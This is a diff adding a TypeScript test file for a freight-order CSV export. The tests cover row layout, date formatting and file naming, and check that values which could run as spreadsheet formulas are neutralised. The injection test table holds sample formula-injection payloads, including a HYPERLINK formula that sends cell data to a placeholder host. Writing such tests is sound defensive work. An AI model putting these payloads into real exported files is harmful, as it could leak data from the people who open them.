@@ -1,0 +1,67 @@
+import Papa from 'papaparse';
+
+import { BYTE_ORDER_MARK, CSV_COLUMNS, ordersCsv, ordersCsvFileName, type CsvOrder } from './orderCsv';
+
+const order = (fields: Partial<CsvOrder>): CsvOrder => ({
+  ReferenceNumber1: 'PO-1',
+  OrderNumber: 1234567,
+  StatusName: 'En Route',
+  Pickup_Location: 'Detroit, MI',
+  Pickup_DateTime: '2026-03-04T14:05:00',
+  Delivery_Location: 'Toledo, OH',
+  Delivery_DateTime: null,
+  TotalDistance: 59.5,
+  ...fields,
+});
+
+/** The cells as a spreadsheet reads them back. */
+function cells(csv: string): string[][] {
+  expect(csv.startsWith(BYTE_ORDER_MARK)).toBe(true);
+  const parsed = Papa.parse<string[]>(csv.slice(1), { newline: '\r\n' });
+  expect(parsed.errors).toEqual([]);
+  return parsed.data;
+}
+
+describe('ordersCsv', () => {
+  it('writes a header and one line per order, in the given order, with the times as the list shows them', () => {
+    const csv = ordersCsv([order({}), order({ ReferenceNumber1: 'PO-2', OrderNumber: null, TotalDistance: null })]);
+    expect(cells(csv)).toEqual([
+      CSV_COLUMNS,
+      ['PO-1', '1234567', 'En Route', 'Detroit, MI', expect.stringMatching(/^03\/04\/2026 \d\d:05$/), 'Toledo, OH', '', '59.5'],
+      ['PO-2', '', 'En Route', 'Detroit, MI', expect.any(String), 'Toledo, OH', '', ''],
+    ]);
+    expect(csv.split('\r\n')).toHaveLength(3);
+  });
+
+  it.each([
+    ['a formula', '=HYPERLINK("http://x.example/?"&A1,"Track")', `'=HYPERLINK("http://x.example/?"&A1,"Track")`],
+    ['a formula across lines', '=1+1\ncmd', `'=1+1\ncmd`],
+    ['a plus', '+1-555', `'+1-555`],
+    ['a minus', '-2+3', `'-2+3`],
+    ['an at sign', '@SUM(A1)', `'@SUM(A1)`],
+    ['a tab', '\t=1', `'\t=1`],
+    ['a carriage return', '\r=1', `'\r=1`],
+    ['quotes and commas', 'Dock "B", door 4', 'Dock "B", door 4'],
+    ['line breaks', 'Line one\r\nLine two', 'Line one\r\nLine two'],
+    ['non-ASCII names', 'Zürich – Łódź 東京', 'Zürich – Łódź 東京'],
+    ['an equals sign inside', 'A=B', 'A=B'],
+  ])('keeps %s in one cell, never as a formula', (_, text, cell) => {
+    const [, line] = cells(ordersCsv([order({ ReferenceNumber1: text, Pickup_Location: text })]));
+    expect(line).toHaveLength(CSV_COLUMNS.length);
+    expect([line[0], line[3]]).toEqual([cell, cell]);
+  });
+
+  it('writes negative and fractional miles as numbers', () => {
+    const [, line] = cells(ordersCsv([order({ TotalDistance: -3.25 })]));
+    expect(line[7]).toBe('-3.25');
+  });
+
+  it('writes only the header for no orders', () => {
+    expect(cells(ordersCsv([]))).toEqual([CSV_COLUMNS]);
+  });
+});
+
+it('names the file after the local date', () => {
+  expect(ordersCsvFileName(new Date(2026, 0, 5, 23, 59))).toBe('corvane-orders-2026-01-05.csv');
+  expect(ordersCsvFileName(new Date(2026, 11, 31, 0, 0))).toBe('corvane-orders-2026-12-31.csv');
+});
